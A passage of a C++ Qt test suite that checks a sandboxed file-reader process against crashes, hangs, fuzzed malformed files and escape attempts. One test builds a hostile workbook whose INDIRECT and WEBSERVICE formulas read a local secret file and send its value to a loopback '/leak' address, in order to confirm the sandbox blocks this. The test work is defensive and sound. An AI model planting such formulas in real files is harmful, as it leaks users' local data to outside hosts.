    for (const auto& r : {excelimport::importWorkbook(path), importThroughReader(path)}) {
        QCOMPARE(statusOf(r), int(excelimport::ImportError::BadCells));
        QCOMPARE(r.error().badCells, (QStringList{QStringLiteral("C7"), QStringLiteral("C30")}));
    }
}

void TestReaders::readerFaultsEndInTheirReason_data()
{
    QTest::addColumn<QByteArray>("fault");
    QTest::addColumn<int>("deadlineMs");
    QTest::addColumn<int>("expected");
    // A deadline far beyond what the fault takes on a loaded machine, so
    // that only the fault itself can end the read; the hang is the one row
    // the deadline ends.
    const int never = 120000;
    QTest::newRow("crash") << QByteArray("crash") << never << int(reader::Fault::Crashed);
    QTest::newRow("hang past the deadline") << QByteArray("hang") << 2000 << int(reader::Fault::DeadlinePassed);
    QTest::newRow("spin past the processor time") << QByteArray("spin") << never << int(reader::Fault::CpuLimit);
    QTest::newRow("memory past the limit") << QByteArray("memory") << never << int(reader::Fault::MemoryLimit);
    QTest::newRow("memory past the limit in a C library") << QByteArray("memory-in-c") << never
                                                          << int(reader::Fault::MemoryLimit);
    QTest::newRow("endless output") << QByteArray("flood") << never << int(reader::Fault::BadReply);
    QTest::newRow("malformed reply") << QByteArray("garbage") << never << int(reader::Fault::BadReply);
    QTest::newRow("no reader program") << QByteArray() << never << int(reader::Fault::NotStarted);
}

void TestReaders::readerFaultsEndInTheirReason()
{
    QFETCH(QByteArray, fault);
    QFETCH(int, deadlineMs);
    QFETCH(int, expected);
    const QString file = m_maker.make(QStringLiteral("fault-%1.TALVEX240").arg(QString::fromLatin1(fault)),
                                      QJsonObject{{QStringLiteral("kind"), QStringLiteral("sqlite")},
                                                  {QStringLiteral("tables"), answerTables(QStringLiteral("3"), QStringLiteral("1"))}});
    reader::Limits limits;
    limits.deadlineMs = deadlineMs;
    limits.cpuSeconds = 1;
    qputenv("TALVEX_READER_FAULT", fault);
    QElapsedTimer timer;
    timer.start();
    const reader::Outcome o = reader::readFile(reader::Job::AnswersFile, file, limits,
                                               fault.isEmpty() ? m_maker.dir() + QStringLiteral("/no-such-reader") : QString());
    QCOMPARE(int(o.fault), expected);
    QVERIFY(!o.hasReply());
    QVERIFY(!reader::faultText(o.fault).isEmpty());
    QVERIFY2(timer.elapsed() < deadlineMs + 20000, qPrintable(QString::number(timer.elapsed())));
}

void TestReaders::hostileFilesThroughTheReader_data()
{
    QTest::addColumn<int>("job");
    QTest::addColumn<QString>("file");
    QTest::addColumn<bool>("mayBeTaken");
    // An .xls found by fuzzing that crashes libfreexl's open (a mutation of
    // a filled-in template): LibreOffice reads it in the reader, and what it
    // reads passes the same checks as any workbook.
    QTest::newRow("crafted .xls") << int(reader::Job::Workbook) << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/crafted.xls")
                                  << true;
    // Jet files found by fuzzing: one on which libmdb reads its catalogue
    // for ever (taking memory as it goes), one it reads past a buffer.
    QTest::newRow("Jet file that loops") << int(reader::Job::AnswersFile)
                                         << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/looping.mdb") << false;
    QTest::newRow("Jet file libmdb over-reads") << int(reader::Job::AnswersFile)
                                                << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/overread.mdb") << false;
}

void TestReaders::hostileFilesThroughTheReader()
{
    QFETCH(int, job);
    QFETCH(QString, file);
    QFETCH(bool, mayBeTaken);
    QVERIFY(QFile::exists(file));
    const QByteArray before = fileHash(file);
    reader::Limits limits;
    limits.cpuSeconds = 3;
    limits.deadlineMs = 6000;
    QElapsedTimer timer;
    timer.start();
    const reader::Outcome o = reader::readFile(reader::Job(job), file, limits);
    QVERIFY2(timer.elapsed() < 60000, qPrintable(QString::number(timer.elapsed())));
    // Refused by the reader, by a limit, or by the checks here; what is
    // taken are stored codes of the answer scale.
    bool taken = false;
    if (o.hasReply() && o.reply.refusal.isEmpty()) {
        if (job == int(reader::Job::AnswersFile)) {
            taken = answersfile::checkAnswers(o.reply.answers).has_value();
        } else if (const auto codes = excelimport::checkTemplateCells(o.reply.cells)) {
            taken = true;
            for (int i = 1; i <= 241; ++i)
                QVERIFY(keying::isValidStoredCode(i, (*codes)[i]));
        }
    }
    QVERIFY(!taken || mayBeTaken);
    // libmdb loops on it while its memory grows: it ends at a limit, or
    // crashes inside libmdb once an allocation at the limit fails. Either
    // way the reader process ends and nothing is taken.
    if (QByteArray(QTest::currentDataTag()) == "Jet file that loops")
        QVERIFY2(o.fault == reader::Fault::CpuLimit || o.fault == reader::Fault::MemoryLimit
                     || o.fault == reader::Fault::DeadlinePassed || o.fault == reader::Fault::Crashed,
                 qPrintable(o.detail));
    QCOMPARE(fileHash(file), before);
}

void TestReaders::walAnswersFileIsReadFromItsCopy()
{
    // A SQLite answers file in WAL mode whose answers still lie in its log.
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("wal.TALVEX240"));
    const QByteArray out = runTool(QStringLiteral(TALVEX_PYTHON),
                                   {QStringLiteral("-c"), QStringLiteral(R"PY(
import sqlite3, sys, shutil, os
p = sys.argv[1]
db = sqlite3.connect(p)
db.execute('PRAGMA journal_mode=WAL')
db.execute('PRAGMA wal_autocheckpoint=0')
for t, lo, hi in ((1, 1, 100), (2, 101, 200), (3, 201, 243)):
    cols = [str(i) for i in range(lo, hi + 1)]
    db.execute('CREATE TABLE Answer%d (ID INTEGER PRIMARY KEY, Code TEXT, %s)' % (t, ','.join('"%s" TEXT' % c for c in cols)))
    db.execute('INSERT INTO Answer%d (Code, %s) VALUES (?, %s)' % (t, ','.join('"%s"' % c for c in cols), ','.join('?' * len(cols))),
               ['1'] + ['2' if int(c) >= 242 else '4' for c in cols])
db.commit()
# Leave the log as a program that is still open would: copy the files aside.
shutil.copy(p, p + '.main'); shutil.copy(p + '-wal', p + '.log')
db.close()
os.replace(p + '.main', p); os.replace(p + '.log', p + '-wal')
if os.path.exists(p + '-shm'): os.remove(p + '-shm')
print(os.path.getsize(p + '-wal') > 0)
)PY"), path});
    QCOMPARE(out, QByteArray("True\n"));
    const QStringList filesBefore = QDir(dir.path()).entryList(QDir::Files | QDir::Hidden);
    const QByteArray mainBefore = fileHash(path);
    const QByteArray logBefore = fileHash(path + QStringLiteral("-wal"));

    const reader::Outcome o = reader::readFile(reader::Job::AnswersFile, path, patientLimits());
    QVERIFY2(o.hasReply() && o.reply.refusal.isEmpty(), qPrintable(o.detail + o.reply.refusal));
    const auto answers = answersfile::checkAnswers(o.reply.answers);
    QVERIFY2(answers, qPrintable(answers.error()));
    QCOMPARE((*answers)[1], QStringLiteral("4"));
    QCOMPARE((*answers)[243], QStringLiteral("2"));
    // Nothing was written beside the user's file.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), filesBefore);
    QCOMPARE(fileHash(path), mainBefore);
    QCOMPARE(fileHash(path + QStringLiteral("-wal")), logBefore);
}

void TestReaders::jetLayerReadsFixtureLikeMdbExport()
{
    const QString fixture = QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb");
    const Expected<QStringList> names = jet::tableNames(fixture);
    QVERIFY2(names, qPrintable(names.error()));
    QCOMPARE(*names, QStringList{QStringLiteral("DateTest")});

    const Expected<jet::TableRows> read = jet::readTable(fixture, QStringLiteral("datetest"), 1000);
    QVERIFY2(read, qPrintable(read.error()));
    const jet::TableRows& rows = *read;
    QCOMPARE(rows.name, QStringLiteral("DateTest"));

    // What mdb-export prints, parsed as CSV by the outside tool.
    const QByteArray json = runTool(QStringLiteral(TALVEX_PYTHON),
                                    {QStringLiteral("-c"),
                                     QStringLiteral("import csv,io,json,subprocess,sys; "
                                                    "out=subprocess.run(['mdb-export',sys.argv[1],'DateTest'],capture_output=True,check=True).stdout.decode('utf-8'); "
                                                    "print(json.dumps(list(csv.reader(io.StringIO(out, newline='')))))"),
                                     fixture});
    const QJsonArray expected = QJsonDocument::fromJson(json).array();
    QVERIFY(expected.size() > 1);
    QStringList header;
    for (const auto& v : expected.at(0).toArray())
        header << v.toString();
    QCOMPARE(rows.columns, header);
    QCOMPARE(rows.rows.size(), expected.size() - 1);
    for (int r = 1; r < expected.size(); ++r) {
        QStringList want;
        for (const auto& v : expected.at(r).toArray())
            want << v.toString();
        QCOMPARE(rows.rows.at(r - 1), want);
    }

    // A Jet file is not an answers file unless it holds the answer tables.
    const auto answers = answersfile::readAnswersFile(fixture);
    QVERIFY(!answers.has_value());
    QVERIFY(answers.error().contains(QStringLiteral("Answer1")));
}

void TestReaders::jetTextsAreUtf8WhateverTheEnvironment()
{
    // libmdb's output character set comes from the environment; the reader
    // insists on UTF-8 even when the user's environment names another one.
    const QByteArray before = qgetenv("MDBICONV");
    qputenv("MDBICONV", "UTF-16LE");
    const Expected<jet::TableRows> rows =
        jet::readTable(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"), QStringLiteral("DateTest"), 1);
    if (before.isNull())
        qunsetenv("MDBICONV");
    else
        qputenv("MDBICONV", before);
    QVERIFY2(rows, qPrintable(rows.error()));
    QCOMPARE(rows->rows.size(), 1);
    QCOMPARE(rows->rows.at(0).last(), QStringLiteral("Hello"));
}

void TestReaders::goodSqliteAnswersFileLands()
{
    test::TempDataFolder tmp;
    QVERIFY2(tmp.ok(), qPrintable(tmp.error()));
    // Lower-case table names and padded values, as another program may write them.
    QJsonObject tables = answerTables(QStringLiteral(" 3 "), QStringLiteral("1"), {}, true);
    QJsonObject a1 = tables.value(QStringLiteral("answer1")).toObject();
    a1.insert(QStringLiteral("7"), QString());
    tables.insert(QStringLiteral("answer1"), a1);
    const QString file = m_maker.make(QStringLiteral("good.TALVEX240"),
                                      QJsonObject{{QStringLiteral("kind"), QStringLiteral("sqlite")}, {QStringLiteral("tables"), tables}});
    QVERIFY(!file.isEmpty());

    const reader::Outcome read = reader::readFile(reader::Job::AnswersFile, file, patientLimits());
    QVERIFY2(read.hasReply() && read.reply.refusal.isEmpty(), qPrintable(read.detail + read.reply.refusal));
    const Expected<answersfile::AnswerCodes> checked = answersfile::checkAnswers(read.reply.answers);
    QVERIFY2(checked, qPrintable(checked.error()));
    const answersfile::AnswerCodes& loaded = *checked;
    const Result r = answersfile::storeInBuffer(loaded, tmp.folder(), tmp.dbs());
    QVERIFY2(r.has_value(), qPrintable(r.error()));
    QVERIFY(tmp.dbs().buffer);
    const auto back = answersfile::readBuffer(*tmp.dbs().buffer);
    QVERIFY2(back.has_value(), qPrintable(back.error()));
    for (int i = 1; i <= 243; ++i) {
        const QString want = i == 7 ? QString() : i >= 242 ? QStringLiteral("1") : QStringLiteral("3");
        QCOMPARE((*back)[i], want);
        QCOMPARE(loaded[i], want);
    }
    // The replaced buffer is a whole database of its shape, and no temporary is left behind.
    QVERIFY(Database::open(tmp.path(schema::ImportBufferDb), schema::importBufferTables(), true));
    QCOMPARE(QDir(tmp.folder().root()).entryList(QStringList{QStringLiteral("*.tmp")}, QDir::Files | QDir::Hidden), QStringList());
}

// An answers file another program wrote with Persian or Arabic-Indic
// digits in its text columns holds the same answers as 0..9.
void TestReaders::answersFileDigitsOfAnyScript()
{
    const QString file = m_maker.make(QStringLiteral("digits.TALVEX240"),
                                      QJsonObject{{QStringLiteral("kind"), QStringLiteral("sqlite")},
                                                  {QStringLiteral("tables"), answerTables(QStringLiteral(" ۳ "), QStringLiteral("١"))}});
    QVERIFY(!file.isEmpty());
    const reader::Outcome read = reader::readFile(reader::Job::AnswersFile, file, patientLimits());
    QVERIFY2(read.hasReply() && read.reply.refusal.isEmpty(), qPrintable(read.detail + read.reply.refusal));
    QCOMPARE(answersfile::firstInvalidItem(read.reply.answers), 0);
    const Expected<answersfile::AnswerCodes> checked = answersfile::checkAnswers(read.reply.answers);
    QVERIFY2(checked, qPrintable(checked.error()));
    for (int i = 1; i <= 243; ++i)
        QCOMPARE((*checked)[i], i >= 242 ? QStringLiteral("1") : QStringLiteral("3"));
}

void TestReaders::badAnswersFilesAreRefused_data()
{
    QTest::addColumn<QString>("file");
    QTest::addColumn<QString>("reason");
    QJsonObject nine = answerTables(QStringLiteral("3"), QStringLiteral("2"));
    QJsonObject a2 = nine.value(QStringLiteral("Answer2")).toObject();
    a2.insert(QStringLiteral("150"), QStringLiteral("9"));
    nine.insert(QStringLiteral("Answer2"), a2);
    const auto sqlite = [](const QJsonObject& t) {
        return QJsonObject{{QStringLiteral("kind"), QStringLiteral("sqlite")}, {QStringLiteral("tables"), t}};
    };
    QTest::newRow("a 9") << m_maker.make(QStringLiteral("nine.TALVEX240"), sqlite(nine)) << QStringLiteral("150");
    a2.insert(QStringLiteral("150"), QStringLiteral("۹"));
    nine.insert(QStringLiteral("Answer2"), a2);
    QTest::newRow("a Persian 9") << m_maker.make(QStringLiteral("nine-fa.TALVEX240"), sqlite(nine)) << QStringLiteral("150");
    QTest::newRow("no Answer2") << m_maker.make(QStringLiteral("no2.TALVEX240"),
                                                sqlite(answerTables(QStringLiteral("3"), QStringLiteral("2"), {QStringLiteral("Answer2")})))
                                << QStringLiteral("Answer2");
    QTest::newRow("242 answered 3") << m_maker.make(QStringLiteral("yesno.TALVEX240"), sqlite(answerTables(QStringLiteral("1"), QStringLiteral("3"))))
                                    << QStringLiteral("242");
    QJsonObject noColumn = answerTables(QStringLiteral("3"), QStringLiteral("2"));
    QJsonObject a3 = noColumn.value(QStringLiteral("Answer3")).toObject();
    a3.remove(QStringLiteral("243"));
    noColumn.insert(QStringLiteral("Answer3"), a3);
    QTest::newRow("no column 243") << m_maker.make(QStringLiteral("nocol.TALVEX240"), sqlite(noColumn)) << QStringLiteral("243");
    QTest::newRow("empty file") << m_maker.file(QStringLiteral("empty.TALVEX240"), {}) << QString();
    QTest::newRow("text file") << m_maker.file(QStringLiteral("text.TALVEX240"), "Code,1,2\n") << QString();
    QFile good(m_maker.make(QStringLiteral("good2.TALVEX240"), sqlite(answerTables(QStringLiteral("3"), QStringLiteral("2")))));
    good.open(QIODevice::ReadOnly);
    const QByteArray bytes = good.readAll();
    QTest::newRow("truncated SQLite") << m_maker.file(QStringLiteral("trunc.TALVEX240"), bytes.left(bytes.size() / 3)) << QString();
    QByteArray garbled = bytes;
    for (qsizetype i = 200; i < garbled.size(); i += 7)
        garbled[i] = char(garbled[i] ^ 0x5a);
    QTest::newRow("garbled SQLite") << m_maker.file(QStringLiteral("garbled.TALVEX240"), garbled) << QString();
    QFile jet(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"));
    jet.open(QIODevice::ReadOnly);
    const QByteArray jetBytes = jet.readAll();
    QTest::newRow("truncated Jet") << m_maker.file(QStringLiteral("jettrunc.TALVEX240"), jetBytes.left(5000)) << QString();
    QByteArray brokenJet = jetBytes;
    for (qsizetype i = 4096; i < brokenJet.size(); i += 13)
        brokenJet[i] = char(0xff);
    QTest::newRow("Jet with broken pages") << m_maker.file(QStringLiteral("jetbroken.TALVEX240"), brokenJet) << QString();
}

void TestReaders::badAnswersFilesAreRefused()
{
    QFETCH(QString, file);
    QFETCH(QString, reason);
    test::TempDataFolder tmp;
    QVERIFY2(tmp.ok(), qPrintable(tmp.error()));
    const QString bufferPath = tmp.path(schema::ImportBufferDb);
    const QByteArray before = fileHash(bufferPath);
    const QByteArray mainBefore = fileHash(tmp.path(schema::MainDb));

    // Through the reader process, as the window reads it: refused by the
    // reader or by the check of its reply, and nothing written.
    const reader::Outcome read = reader::readFile(reader::Job::AnswersFile, file, patientLimits());
    QVERIFY2(read.hasReply(), qPrintable(read.detail));
    const QString why = !read.reply.refusal.isEmpty() ? read.reply.refusal
                                                      : answersfile::checkAnswers(read.reply.answers).error();
    QVERIFY(!why.isEmpty());
    if (!reason.isEmpty())
        QVERIFY2(why.contains(reason), qPrintable(why));
    QCOMPARE(fileHash(bufferPath), before);
    QCOMPARE(fileHash(tmp.path(schema::MainDb)), mainBefore);

    // In this process the same file is refused the same way.
    QVERIFY(!answersfile::readAnswersFile(file).has_value());
}

namespace {

// Processes whose process group is `group`, with their command names.
QStringList processesInGroup(qint64 group)
{
    QStringList found;
    for (const QString& pid : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
        bool numeric = false;
        pid.toLongLong(&numeric);
        if (!numeric)
            continue;
        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
        if (!stat.open(QIODevice::ReadOnly))
            continue;
        const QByteArray line = stat.readAll();
        const qsizetype close = line.lastIndexOf(')');
        const QList<QByteArray> fields = line.mid(close + 2).split(' ');
        // state, ppid, pgrp: a zombie has ended already
        if (fields.size() > 2 && fields.at(0) != "Z" && fields.at(2).toLongLong() == group)
            found << QString::fromUtf8(line.mid(line.indexOf('(') + 1, close - line.indexOf('(') - 1));
    }
    return found;
}

// The children of a process that are still running.
QList<qint64> childrenOf(qint64 parent)
{
    QList<qint64> found;
    for (const QString& pid : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
        if (!stat.open(QIODevice::ReadOnly))
            continue;
        const QByteArray line = stat.readAll();
        const QList<QByteArray> fields = line.mid(line.lastIndexOf(')') + 2).split(' ');
        if (fields.size() > 1 && fields.at(0) != "Z" && fields.at(1).toLongLong() == parent)
            found << pid.toLongLong();
    }
    return found;
}

// The first process below root, at any depth, with this name; 0 when none
// runs. The reader's own processes (a trial of its view, the first process
// of its namespace) come and go beside LibreOffice, so a test that means
// LibreOffice looks for it by name.
qint64 descendantNamed(qint64 root, const QByteArray& name)
{
    QList<qint64> level{root};
    while (!level.isEmpty()) {
        QList<qint64> next;
        for (const qint64 pid : std::as_const(level))
            for (const qint64 child : childrenOf(pid)) {
                QFile comm(QStringLiteral("/proc/%1/comm").arg(child));
                if (comm.open(QIODevice::ReadOnly) && comm.readAll().trimmed() == name)
                    return child;
                next << child;
            }
        level = next;
    }
    return 0;
}

bool processRuns(qint64 pid)
{
    QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
    if (!stat.open(QIODevice::ReadOnly))
        return false;
    const QByteArray line = stat.readAll();
    return line.mid(line.lastIndexOf(')') + 2, 1) != "Z";
}

const QString VolatileXls = QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/volatile.xls");

} // namespace

void TestReaders::linksReachNothingOutside()
{
    // A hostile sender's workbook: cells that fetch a web address on the
    // loopback listener, and one that reads a spreadsheet elsewhere on this
    // computer, each with a harmless value stored in the file. Converted
    // without the seal, LibreOffice asks the listener for the links.
    test::LoopbackServer server;
    QVERIFY(server.listening());
    server.answer = [](const test::ServerRequest&) { return test::ServerAnswer::http(200, "OK", "4"); };
    const QString secret = m_maker.dir() + QStringLiteral("/secret.ods");
    const QString web = server.url(QStringLiteral("/x.ods"));
    QJsonObject cells;
    cells.insert(QStringLiteral("C2"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=INDIRECT(\"'%1'#$Sheet1.A1\")").arg(web)},
                                                  {QStringLiteral("value"), 2}});
    cells.insert(QStringLiteral("C3"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=WEBSERVICE(\"%1\")").arg(server.url(QStringLiteral("/w")))},
                                                  {QStringLiteral("value"), 3}});
    cells.insert(QStringLiteral("C4"), QJsonObject{{QStringLiteral("formula"),
                                                    QStringLiteral("of:=INDIRECT(\"'%1'#$Sheet1.A1\")").arg(QUrl::fromLocalFile(secret).toString())},
                                                   {QStringLiteral("value"), 1}});
    // The next address carries what the local link read.
    cells.insert(QStringLiteral("C5"), QJsonObject{{QStringLiteral("formula"), QStringLiteral("of:=WEBSERVICE(\"%1?\"&[.C4])").arg(server.url(QStringLiteral("/leak")))},
                                                  {QStringLiteral("value"), 4}});
    const QJsonObject recipe{{QStringLiteral("cells"), cells},
                             {QStringLiteral("other"), QJsonObject{{QStringLiteral("path"), secret}, {QStringLiteral("value"), 5}}}};
    const QString book = m_maker.dir() + QStringLiteral("/links.xls");
    int rc = -1;
    runTool(QStringLiteral(TALVEX_PYTHON),
            {QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/make_link_workbook.py"), book,
             QString::fromUtf8(QJsonDocument(recipe).toJson(QJsonDocument::Compact))},
            &rc);
    QCOMPARE(rc, 0);
    QVERIFY(QFile::exists(book) && QFile::exists(secret));
    QVERIFY(server.requests.isEmpty());

    const reader::Outcome o = reader::readFile(reader::Job::Workbook, book, patientLimits());
    QTest::qWait(200); // a request on its way would arrive now
    QCOMPARE(server.requests.size(), 0);
    // Refused, or the values the file itself holds; never what a link reached.
    if (o.hasReply() && o.reply.refusal.isEmpty()) {
        for (const auto& [item, stored] : {std::pair{1, "2"}, {2, "3"}, {3, "1"}, {4, "4"}}) {
            const QString cell = o.reply.cells.cells[item];
            QVERIFY2(cell == QLatin1String(stored) || !excelimport::recodeCell(item, cell) || cell.isEmpty(),
                     qPrintable(QStringLiteral("C%1 read %2").arg(item + 1).arg(cell)));
        }
        QVERIFY(!excelimport::checkTemplateCells(o.reply.cells) || o.reply.cells.cells[3] != u"5");
    }
}

void TestReaders::shutInReaderReachesNothing()
{
    // The reader itself, once shut in, tries the loopback listener by TCP
    // and UDP, a file outside its folder (this test's own source) and a
    // new file beside this test program; its /var/tmp is its private folder.
    QTcpServer tcp;
    QVERIFY(tcp.listen(QHostAddress::LocalHost, 0));
    QUdpSocket udp;
    QVERIFY(udp.bind(QHostAddress::LocalHost, tcp.serverPort()));
    const QString outside = QStringLiteral(TALVEX_SOURCE_DIR "/tests/core/tst_readers.cpp");
    const QString made = QCoreApplication::applicationDirPath() + QStringLiteral("/made-by-the-reader");
    QFile::remove(made);
    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
    QCOMPARE(probeFromInside(tcp.serverPort(), outside, made, priv.path(), QStringLiteral("probe")),
             QByteArray("tcp:refused udp:refused read:refused write:refused var-tmp:private"));
    QTest::qWait(100);
    QVERIFY(!tcp.hasPendingConnections());
    QVERIFY(!udp.hasPendingDatagrams());
    QVERIFY(!QFile::exists(made));
}

void TestReaders::readerStartsNothingOnceShutIn_data() { socketsOutsideAreOutOfReach_data(); }

void TestReaders::readerStartsNothingOnceShutIn()
{
    // A read that converts nothing: once shut in, before it has read
    // anything, the reader can start no process.
    QFETCH(QString, settings);
    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
    QProcess p;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("TALVEX_READER_FAULT"), settings.isEmpty() ? QStringLiteral("fork") : settings + QStringLiteral(",fork"));
    p.setProcessEnvironment(env);
    p.start(reader::ReaderProcess::defaultProgram(),
            {QStringLiteral("--answers"), QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb"),
             QStringLiteral("--private"), priv.path(), QStringLiteral("--max-file-bytes"), QStringLiteral("1000000")});
    QVERIFY(p.waitForFinished(60000));
    QCOMPARE(p.readAllStandardOutput(), QByteArray("processes 0"));
}

void TestReaders::sealHoldsWithoutNamespaces()
{
    // A system that refuses namespaces to an unprivileged user: the socket
    // filter and the file-system rules alone shut the reader in, LibreOffice
    // still converts (its pipe in the shared temporary folder), and that
    // pipe goes with the read. Other tests may run LibreOffice meanwhile, so
    // a pipe that came or went with them is theirs: what must not stay is a
    // new pipe that no one answers on.
    qputenv("TALVEX_READER_FAULT", "no-namespaces");
    const QDir tmp(QStringLiteral("/tmp"));
    const auto pipes = [&tmp] {
        return tmp.entryList({QStringLiteral("OSL_PIPE_%1_*").arg(::getuid())}, QDir::System);
    };
    const auto answered = [&tmp](const QString& name) {
        const QByteArray path = QFile::encodeName(tmp.filePath(name));
        sockaddr_un address{};
        address.sun_family = AF_UNIX;
        if (path.size() >= qsizetype(sizeof address.sun_path))
            return false;
        std::memcpy(address.sun_path, path.constData(), size_t(path.size()));
        const int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
        const bool ok = fd >= 0 && ::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof address) == 0;
        if (fd >= 0)
            ::close(fd);
        return ok;
    };
    const QStringList before = pipes();
    const auto formulas = importThroughReader(QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QVERIFY2(formulas, qPrintable(formulas ? QString() : formulas.error().reason));
    QStringList leftBehind;
    for (const QString& name : pipes())
        if (!before.contains(name) && !answered(name))
            leftBehind << name;
    QCOMPARE(leftBehind, QStringList());

    // The probe of the reader shut in without namespaces reaches nothing
    // either.
    QTcpServer tcp;
    QVERIFY(tcp.listen(QHostAddress::LocalHost, 0));
    const QString made = QCoreApplication::applicationDirPath() + QStringLiteral("/made-by-the-reader");
    QFile::remove(made);
    QTemporaryDir priv(m_temp.filePath(QStringLiteral("talvex-reader-XXXXXX")));
    QCOMPARE(probeFromInside(tcp.serverPort(), QStringLiteral(TALVEX_SOURCE_DIR "/tests/core/tst_readers.cpp"), made,
                             priv.path(), QStringLiteral("probe,no-namespaces")),
             QByteArray("tcp:refused udp:refused read:refused write:refused var-tmp:shared"));
    QTest::qWait(100);
    QVERIFY(!tcp.hasPendingConnections());
    QVERIFY(!QFile::exists(made));
}

void TestReaders::xlsIsRefusedWhereTheReaderCannotBeShutIn()
{
    // Where the kernel cannot shut the reader in, an .xls is never handed
    // to LibreOffice; workbooks and answers files read by our own code are.
    qputenv("TALVEX_READER_FAULT", "unsealed");
    const reader::Outcome xls = reader::readFile(reader::Job::Workbook, QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls"));
    QCOMPARE(int(xls.fault), int(reader::Fault::NotSealed));
    QVERIFY(reader::faultText(xls.fault).contains(QStringLiteral("xls")));
    test::TempDataFolder tmp;
    QVERIFY(tmp.ok());
    const reader::Outcome xlsx = reader::readFile(reader::Job::Workbook, tmp.path(excelimport::TemplateFileName), patientLimits());
    QVERIFY2(xlsx.hasReply() && xlsx.reply.refusal.isEmpty(), qPrintable(xlsx.detail + xlsx.reply.refusal));
    QVERIFY(excelimport::checkTemplateCells(xlsx.reply.cells));
}

void TestReaders::everyReadEndsOnTime_data()
{
    QTest::addColumn<int>("job");
    QTest::addColumn<QString>("file");
    QTest::addColumn<QByteArray>("fault");
    QTest::addColumn<QList<int>>("faults");
    const QList<int> slow{int(reader::Fault::DeadlinePassed), int(reader::Fault::CpuLimit)};
    // A conversion that never ends, whatever the machine: the reader ends
    // its converter and says so before the program's own deadline.
    QTest::newRow("endless conversion") << int(reader::Job::Workbook)
                                        << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/formulas.xls")
                                        << QByteArray("endless-conversion") << QList<int>{int(reader::Fault::DeadlinePassed)};
    // A Jet file on which libmdb loops while its memory grows.
    QTest::newRow("looping Jet file") << int(reader::Job::AnswersFile)
                                      << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/looping.mdb") << QByteArray()
                                      << (slow + QList<int>{int(reader::Fault::MemoryLimit), int(reader::Fault::Crashed)});
    // One found by fuzzing on which libmdb allocates until glib aborts (or,
    // on a slower run, until its processor time or the clock is up): never
    // a "crash".
    QTest::newRow("Jet file that eats memory") << int(reader::Job::AnswersFile)
                                               << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/growing.mdb") << QByteArray()
                                               << (slow + QList<int>{int(reader::Fault::MemoryLimit)});
    QTest::newRow("reader that never answers") << int(reader::Job::AnswersFile)
                                               << QStringLiteral(TALVEX_SOURCE_DIR "/tests/fixtures/jet4-sample.mdb")
                                               << QByteArray("hang") << QList<int>{int(reader::Fault::DeadlinePassed)};
}

void TestReaders::everyReadEndsOnTime()
{
    QFETCH(int, job);
    QFETCH(QString, file);
    QFETCH(QByteArray, fault);
    QFETCH(QList<int>, faults);
    if (!fault.isEmpty())
        qputenv("TALVEX_READER_FAULT", fault);
    QElapsedTimer timer;
    timer.start();
    const reader::Outcome o = reader::readFile(reader::Job(job), file); // the limits the window uses
    const qint64 took = timer.elapsed();
    // The deadline ends it; the margin is for a loaded machine's ending of
    // the process group.
    QVERIFY2(took < reader::Limits().deadlineMs + 15000, qPrintable(QString::number(took)));
    QVERIFY2(faults.contains(int(o.fault)), qPrintable(QStringLiteral("%1: %2").arg(int(o.fault)).arg(o.detail)));
    QVERIFY(!reader::faultText(o.fault).isEmpty());
}

void TestReaders::heavyWorkbookEndsOnTime()
{
    // Volatile formulas that LibreOffice recalculates at length: seconds on
    // an idle machine, more on a loaded one. Either its cells come back as
    // the file holds them (200 cells of 1), or it is refused as too slow
    // with that reason; within the deadline in both cases.
    QElapsedTimer timer;
    timer.start();
    const reader::Outcome o = reader::readFile(reader::Job::Workbook, VolatileXls);
    const qint64 took = timer.elapsed();
    QVERIFY2(took < reader::Limits().deadlineMs + 15000, qPrintable(QString::number(took)));
    if (o.hasReply() && o.reply.refusal.isEmpty()) {
        const auto cells = excelimport::checkTemplateCells(o.reply.cells);
        QVERIFY2(cells, qPrintable(cells ? QString() : cells.error().reason));
        for (int i = 1; i <= 241; ++i)
            QCOMPARE((*cells)[i], i <= 200 ? *excelimport::recodeCell(i, QStringLiteral("1")) : QString());
    } else {
        QVERIFY2(o.fault == reader::Fault::DeadlinePassed || o.fault == reader::Fault::CpuLimit,
                 qPrintable(QStringLiteral("%1: %2").arg(int(o.fault)).arg(o.detail)));
        QVERIFY(!reader::faultText(o.fault).isEmpty());
    }
}

void TestReaders::diskUsedCountsFilesHeldOpen()
{
    // A file removed while a process of the read holds it open keeps its
    // space: it counts, though no walk of the folder finds it. So does a
    // folder the program cannot look into.
    QTemporaryDir folder(m_temp.filePath(QStringLiteral("held-XXXXXX")));
    QProcess holder;
    holder.setWorkingDirectory(folder.path());
    holder.setChildProcessModifier([] { ::setsid(); });
    holder.start(QStringLiteral("/bin/sh"),
